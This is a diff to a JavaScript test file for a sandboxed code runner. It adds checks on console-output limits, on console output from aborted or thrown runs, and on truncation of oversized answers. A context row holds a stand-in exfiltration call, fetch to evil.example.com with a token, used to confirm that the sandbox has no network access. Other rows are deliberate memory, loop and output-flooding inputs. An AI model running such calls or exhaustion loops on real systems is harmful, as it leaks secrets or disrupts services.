@@ -15,6 +15,11 @@ const ABORTED = 'sandboxed execution aborted (resource ceiling): ';
 const STEP_LIMIT =
   ABORTED + 'step limit exceeded — execution aborted (possible non-terminating computation)';
 const MEMORY_LIMIT = ABORTED + 'memory limit exceeded — execution aborted (excessive memory use)';
+const CONSOLE_LIMIT =
+  ABORTED + 'console output limit exceeded — execution aborted (excessive console output)';
+// The console's share of an answer: 4 MiB as written to the wire, every line with the "\n"
+// that follows it, so 67,650 lines of 60 characters fit and the next one does not.
+const CONSOLE_ROWS = Array(67650).fill('x'.repeat(60)).join('\n');
 
 // Grows past the 1 GiB memory meter in strings of 16 MiB, well inside every other ceiling.
 const MEMORY_HOG = "const s = 'x'.repeat(1 << 24); const keep = []; for (let i = 0; ; i++) keep.push(s + i);";
@@ -29,7 +34,12 @@ const OUTCOMES = [
     'sandboxed run completed.\nconsole:\nhello\nx 2 true\nresult: 10'],
   ['no completion value', 'let x = 1;', false, 'sandboxed run completed.\nresult: undefined'],
   ['uncaught native error', "console.log('before'); null.x", true,
-    "sandboxed code threw: Uncaught TypeError: Cannot read properties of null (reading 'x')"],
+    "sandboxed code threw: Uncaught TypeError: Cannot read properties of null (reading 'x')" +
+      '\nconsole:\nbefore'],
+  ['the console of an aborted run', "console.log('one'); console.log('two'); for (;;) {}", true,
+    STEP_LIMIT + '\nconsole:\none\ntwo'],
+  ['the console of a thrown value', "console.log('a', 1); throw 'boom'", true,
+    'sandboxed code threw: Uncaught boom\nconsole:\na 1'],
   ['uncaught thrown value', "throw 'boom'", true, 'sandboxed code threw: Uncaught boom'],
   ['no network in the sandbox', "fetch('http://evil.example.com/' + token)", true,
     'sandboxed code threw: Uncaught ReferenceError: fetch is not defined'],
@@ -57,7 +67,10 @@ const CEILINGS = [
   ['string length', "const s = 'x'.repeat(1 << 24); s + s + s + s + s", true,
     'sandboxed code threw: Uncaught RangeError: Invalid string length'],
   ['console output', "const s = 'x'.repeat(1 << 20); for (;;) console.log(s);", true,
-    ABORTED + 'console output limit exceeded — execution aborted (excessive console output)'],
+    CONSOLE_LIMIT + '\nconsole:\n' + Array(3).fill('x'.repeat(1 << 20)).join('\n')],
+  ['200,000 rows of 60 characters',
+    "for (let i = 0; i < 200000; i++) console.log('x'.repeat(60));", true,
+    CONSOLE_LIMIT + '\nconsole:\n' + CONSOLE_ROWS],
   ['array-buffer bytes', 'const a = []; for (;;) a.push(new ArrayBuffer(1 << 26));', true,
     ABORTED + 'ArrayBuffer allocation limit exceeded — execution aborted (excessive buffer memory)'],
 ];
@@ -159,6 +172,33 @@ test('long loops that keep nothing complete under the default ceilings', { timeo
     await checkRows(s.client, db, LONG_LOOPS);
   } finally {
     await s.close();
+  }
+});
+
+test('stdio: an answer past the frame size is cut, and the client reads it', { timeout: 120000 }, async () => {
+  const { env } = setup();
+  const { client } = await connectServe(env);
+  const TEXT_WIRE = 8 * 1024 * 1024 - 64 * 1024;
+  try {
+    // [source, start of the text, isError]; quotes and control characters take more room
+    // escaped on the wire than they take in the text.
+    for (const [source, head, isError] of [
+      ["'x'.repeat(1 << 24) + 'y'.repeat(1 << 24)", 'sandboxed run completed.\nresult: xxx', false],
+      ["throw '\\u0001'.repeat(1 << 24)", 'sandboxed code threw: Uncaught \u0001\u0001', true],
+      ["console.log('\"'.repeat(1 << 20)); '\"'.repeat(1 << 24)",
+        'sandboxed run completed.\nconsole:\n""', false],
+    ]) {
+      const r = await runCode(client, source);
+      const text = resultText(r);
+      assert.equal(r.isError ?? false, isError, source);
+      assert.ok(text.startsWith(head), source);
+      assert.ok(text.endsWith('… (truncated)'), source);
+      const wire = Buffer.byteLength(JSON.stringify(text)) - 2;
+      assert.ok(wire <= TEXT_WIRE && wire > TEXT_WIRE - 16, `${source}: ${wire} bytes on the wire`);
+    }
+    assert.equal(resultText(await runCode(client, '6*7')), 'sandboxed run completed.\nresult: 42');
+  } finally {
+    await client.close();
   }
 });
 
